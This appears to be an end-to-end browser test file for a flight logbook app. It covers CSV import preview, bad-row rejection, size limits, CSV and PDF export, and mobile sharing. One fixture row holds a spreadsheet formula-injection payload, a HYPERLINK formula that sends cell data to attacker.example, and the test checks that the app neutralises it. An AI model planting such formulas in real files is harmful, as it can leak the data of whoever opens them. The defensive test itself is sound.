// The logbook's CSV import and reports end to end: a preview of the first five rows and the count of
// the rest, a file with a bad row imports nothing and says why, "Finish Import", the CSV download
// and both PDF reports in the viewer.
import { describe, expect, it } from 'vitest';
import { readFileSync } from 'node:fs';
import { inject } from './server_env';
import { browser, linkRequest as sharedLinkRequest, newPage, screenshot, serveEmptyBaseMap, token, useDemoSession } from './browser';

const baseUrl = inject('baseUrl');
useDemoSession();
const linkRequest = (action: string, data: unknown) => sharedLinkRequest(baseUrl, action, data, token);

/** A logbook of another tool: `n` flights from 1 March 2026 on, one a day. */
function logbookCsv(n: number, bad?: number): string {
  const lines = ['Date,Aircraft ID,From,To,Total Time,PIC,Day Landings Full Stop,Remarks'];
  const fields = ['KPAO', 'KHAF', 'KSQL', 'KOAK'];
  for (let i = 0; i < n; i++) {
    const d = new Date(Date.UTC(2026, 2, 1) + i * 86_400_000).toISOString().slice(0, 10);
    lines.push([i === bad ? '31/31/2026' : d, `N${170 + (i % 3)}TW`, fields[i % 4], fields[(i + 1) % 4], '1.2', '1.2', '1', i % 5 ? '' : `"Lesson ${i}, pattern"`].join(','));
  }
  return lines.join('\r\n');
}

const IMPORT = '.view_container.pilot_lb_import_csv';
const REPORTS = '.view_container.pilot_lb_reports';

describe('logbook import and reports', () => {
  it('previews, refuses a file with a bad row, imports, exports and shows both reports', async () => {
    const { page } = await newPage(browser, { storage: { user: { access_token: token, eula_signed: true } }, context: { timezoneId: 'America/New_York', acceptDownloads: true } });
    await serveEmptyBaseMap(page);
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.accept();
    });
    await page.goto(baseUrl);
    await page.waitForFunction(() => (window as any).engine?.server?.connected === true && !!(window as any).controller?.views?.pilot_lb_import_csv);
    const openScreen = (name: string) => page.evaluate((n) => (window as any).app_engine.views.load({ name: n, rebuild: true, modal_view: true }), name);
    const pick = async (name: string, text: string) => {
      const chooser = page.waitForEvent('filechooser');
      await page.click(`${IMPORT} .select_csv`);
      await (await chooser).setFiles({ name, mimeType: 'text/csv', buffer: Buffer.from(text) });
    };
    const stored = async () => (await linkRequest('get_pilot_lb_csv_export', {})).data.csv_string.split('\r\n').length - 1;

    await openScreen('pilot_lb_import_csv');
    await page.waitForSelector(`${IMPORT} .select_csv`);

    // a file with one bad row: the preview names it, and "Finish Import" stores nothing and says why
    await pick('broken.csv', logbookCsv(6, 3));
    await page.waitForSelector(`${IMPORT} .finish_import`);
    expect(await page.$$eval(`${IMPORT} .csv_warning`, (w) => w.map((x) => x.textContent))).toContain('Row 5: "31/31/2026" is not a date.');
    await page.click(`${IMPORT} .finish_import`);
    await page.waitForFunction((n) => n >= 0 && !document.querySelector('.loading_overlay, .loadingOverlay'), 0);
    await page.waitForTimeout(500);
    expect(dialogs.pop()).toBe('Nothing was imported: 1 row of the file cannot be read. Row 5: "31/31/2026" is not a date.');
    expect(await page.$(`${IMPORT} .import_check`)).toBeNull();
    expect(await stored()).toBe(0);

    // a file over the limits: the pilot reads them, and the earlier file's preview with its
    // "Finish Import" is gone, so it cannot be imported by mistake
    expect(await page.$(`${IMPORT} .finish_import`)).not.toBeNull();
    const big = logbookCsv(1) + '\r\n' + `2026-03-02,N170TW,KPAO,KHAF,${'x'.repeat(1000)},1.2`.repeat(1000);
    const before = dialogs.length;
    await pick('huge.csv', big);
    await expect.poll(() => dialogs.length, { timeout: 10000 }).toBe(before + 1);
    expect(dialogs.pop()).toBe('This CSV file is too large to import at once: a file may hold at most 900 KB and 20,000 rows. Split it and import the parts.');
    expect(await page.$(`${IMPORT} .finish_import`)).toBeNull();
    expect(await page.$(`${IMPORT} .csv_preview`)).toBeNull();
    expect(await stored()).toBe(0);
    // cells that a spreadsheet would run: imported as text, and the preview names their rows
    await pick('formulas.csv', ['Date,From,To,Total Time,Remarks', '2026-04-01,KPAO,KSQL,1.0,=HYPERLINK("http://attacker.example/?"&A1;"Click")', '2026-04-02,KPAO,KSQL,1.0,fine', '2026-04-03,@KPAO,KSQL,1.0,+1'].join('\r\n'));
    await page.waitForFunction(() => [...document.querySelectorAll('.pilot_lb_import_csv .csv_warning')].some((w) => w.textContent?.includes('formula')));
    expect(await page.$$eval(`${IMPORT} .csv_warning`, (w) => w.map((x) => x.textContent))).toContain(
      "3 cells start with =, +, -, @, a tab or a carriage return, which a spreadsheet may run as a formula (rows 2, 4). They are imported as plain text, and the CSV export writes them with a leading '.",
    );
    await page.waitForTimeout(300);
    await screenshot(page, 'logbook_import_formulas');

    // 1,005 flights: five rows shown, the rest counted; the days stay their days in New York
    await pick('logbook.csv', logbookCsv(1005));
    await page.waitForFunction(() => document.querySelector('.pilot_lb_import_csv .csv_more')?.textContent === '1,000 additional records present in logbook.');
    expect(await page.$$eval(`${IMPORT} .csv_flight`, (r) => r.length)).toBe(5);
    expect(await page.$$eval(`${IMPORT} .csv_count_value`, (c) => c.map((x) => x.textContent))).toEqual(['3', '1,005', '1,206']);
    expect(await page.$eval(`${IMPORT} .csv_flight`, (r) => [...r.children].map((c) => c.textContent))).toEqual(['KPAO to KHAF', 'N170TW', '3/1/2026', '1.2 hours']);
    await page.waitForTimeout(400);
    await screenshot(page, 'logbook_import_preview');
    await page.click(`${IMPORT} .finish_import`);
    await page.waitForSelector(`${IMPORT} .import_check`);
    expect(await page.textContent(`${IMPORT} .group_desc, ${IMPORT} .form_row.group_desc`)).toBe('Your CSV file has been successfully imported into your logbook.');
    expect(await stored()).toBe(1005);
    await screenshot(page, 'logbook_import_done');
    await page.click(`${IMPORT} .close_import`);
    await page.waitForSelector(IMPORT, { state: 'detached' });

    // the CSV export downloads under its name and holds every entry
    await openScreen('pilot_lb_reports');
    await page.waitForSelector(`${REPORTS} .csv_export`);
    await screenshot(page, 'logbook_reports');
    const download = page.waitForEvent('download');
    await page.click(`${REPORTS} .csv_export`);
    const file = await download;
    expect(file.suggestedFilename()).toBe('Tarnwing Logbook.csv');
    const csv = readFileSync((await file.path())!, 'utf8').split('\r\n');
    expect(csv).toHaveLength(1006);
    expect(csv[1].startsWith('2026-03-01,N170TW,KPAO,KHAF')).toBe(true);

    // both reports open in the PDF viewer
    for (const [cls, title, shot] of [['complete_pdf', 'Pilot Logbook', 'logbook_pdf_complete'], ['summary_pdf', 'Logbook Summary', 'logbook_pdf_summary']] as const) {
      if (!(await page.$(`${REPORTS} .${cls}`))) await openScreen('pilot_lb_reports');
      await page.click(`${REPORTS} .${cls}`);
      const state = await page.waitForFunction(() => {
        const msg = document.querySelector('.pdf_viewer .viewer_message');
        if (msg) return msg.textContent;
        const c = document.querySelector<HTMLCanvasElement>('.pdf_viewer canvas.page_canvas');
        return !!c && c.width > 0 ? 'shown' : false;
      }, null, { timeout: 30000 });
      expect(await state.jsonValue()).toBe('shown');
      await page.waitForTimeout(1200);
      expect(await page.textContent('.pdf_viewer .header_page_desc')).toBe(title);
      await screenshot(page, shot);
      await openScreen('pilot_lb_reports');
      await page.waitForSelector(`${REPORTS} .${cls === 'complete_pdf' ? 'summary_pdf' : 'csv_export'}`);
    }
    await page.close();
  }, 120000);

  it('on the emulated device the CSV export goes to the share sheet from the cache once written whole, and is removed when the sheet closes', async () => {
    // a phone
    const { page } = await newPage(browser, { width: 390, height: 844, storage: { user: { access_token: token, eula_signed: true } } });
    await serveEmptyBaseMap(page);
    await page.goto(`${baseUrl}/?platform=android`);
    await page.waitForFunction(() => (window as any).engine?.server?.connected === true && !!(window as any).controller?.views?.pilot_lb_reports);
    await page.evaluate(() => (window as any).app_engine.views.load({ name: 'pilot_lb_reports', rebuild: true, modal_view: true }));
    const exported = async (choice: string) => {
      const before = await page.evaluate(() => (window as any).tarnwing_device.record.shares.length);
      // dispatched: the device's own start-up notices may stand over the screen
      await page.locator(`${REPORTS} .csv_export`).dispatchEvent('click');
      const sheet = page.locator('.device_share_sheet');
      await sheet.waitFor({ timeout: 30000 });
      expect(await sheet.locator('.device_dialog_title').textContent()).toBe('Tarnwing Logbook.csv');
      await screenshot(page, 'logbook_csv_share_sheet');
      // picked at once: the file the app gets is already complete
      await sheet.locator('button', { hasText: choice }).click();
      await page.waitForFunction((n) => (window as any).tarnwing_device.record.shares.length === n + 1, before);
      return page.evaluate(() => (window as any).tarnwing_device.record.shares.at(-1));
    };
    const inCache = () => page.evaluate(() => (window as any).tarnwing_device.exists('cache', 'Tarnwing Logbook.csv'));

    const csv = (await linkRequest('get_pilot_lb_csv_export', {})).data.csv_string as string;
    const shared = await exported('Gmail');
    expect(shared).toMatchObject({ title: 'Tarnwing Logbook.csv', completed: true, app: 'Gmail', files: [{ name: 'Tarnwing Logbook.csv', path: '/Tarnwing Logbook.csv' }] });
    expect(shared.files[0].size).toBe(Buffer.byteLength(csv, 'utf8'));
    const lines = (shared.files[0].text as string).split('\r\n');
    expect(lines.length).toBeGreaterThan(1000);
    expect(lines[1].startsWith('2026-03-01,N170TW,KPAO,KHAF')).toBe(true);
    // the file goes once the sheet's answer is back, a moment after the sheet records it
    await expect.poll(inCache, { timeout: 10000 }).toBe(false);
    // a share the pilot backs out of leaves nothing in the cache either
    const cancelled = await exported('Cancel');
    expect(cancelled).toMatchObject({ completed: false, app: null, files: [{ name: 'Tarnwing Logbook.csv', text: null }] });
    // the file offered was the whole export, not an empty one
    expect(cancelled.files[0].size).toBe(Buffer.byteLength(csv, 'utf8'));
    // the file goes once the sheet's answer is back, a moment after the sheet records it
    await expect.poll(inCache, { timeout: 10000 }).toBe(false);
    await page.close();
  }, 120000);
});
